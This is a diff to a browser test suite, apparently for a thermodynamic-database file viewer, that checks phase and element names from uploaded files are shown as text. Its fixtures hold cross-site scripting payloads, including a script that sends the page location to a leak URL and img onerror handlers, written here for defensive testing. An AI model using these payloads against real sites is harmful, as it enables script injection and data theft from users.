@@ -18,6 +18,9 @@ const SCRIPT = `window.pwned=1;fetch('${LEAK}'+location)`;
 // The script as an attribute value that survives upper-casing: every
 // character a hexadecimal character reference.
 const ENCODED = [...SCRIPT].map((c) => `&#X${c.charCodeAt(0).toString(16).toUpperCase()};`).join('');
+// A phase name cannot hold '#', ';' or parentheses (a PARAMETER line reads
+// them), but keeps its case: markup with a handler that sets the flag.
+const PHASE = '"><img/src=x/onerror=window.pwned=1>';
 
 const pbSn = () => tdbText('pb_sn.tdb').toString('latin1');
 
@@ -26,8 +29,8 @@ const HOSTILE = [
   ['an element name that is markup', '"><img src=x onerror=alert(1)>.tdb',
     pbSn().replace('ELEMENT SN ', `ELEMENT "><IMG/SRC="X"/ONERROR=${ENCODED}> FCC_A1 0 0 0 !\nELEMENT SN `), []],
   ['phase names with markup, character references, a plus and __proto__', 'names.tdb',
-    pbSn().replaceAll('LIQUID', `"><IMG/SRC=X/ONERROR=${ENCODED}>`).replaceAll('FCC_A1', 'A+B').replaceAll('BCT_A5', '__proto__'),
-    [`"><IMG/SRC=X/ONERROR=${ENCODED}>`, 'A+B', '__proto__']],
+    pbSn().replaceAll('LIQUID', PHASE).replaceAll('FCC_A1', 'A+B').replaceAll('BCT_A5', '__proto__'),
+    [PHASE, 'A+B', '__proto__']],
 ];
 
 // Opens the page, records every request that leaves it, and loads `text`.
@@ -72,7 +75,7 @@ describe('names from a file are text', () => {
         assert.ok(labels.includes('A+B'), labels.join(' | '));
         assert.ok(labels.some((l) => l.includes('__proto__')), labels.join(' | '));
         assert.ok((await page.locator('#tx .two-phase-field').count()) >= 2);
-        assert.match(await textOf(page, '#events'), / at 456\.14 K: A\+B 0\.\d+, "><IMG/);
+        assert.match(await textOf(page, '#events'), / at 456\.14 K: A\+B 0\.\d+, "><img\/src=x\/onerror=window\.pwned=1> 0\.\d+, __proto__ /);
       }
       const everything = (await page.evaluate(() => document.body.innerText)) + (await svgMarkup(page, 'tx'));
       assert.doesNotMatch(everything, /NaN|undefined/);
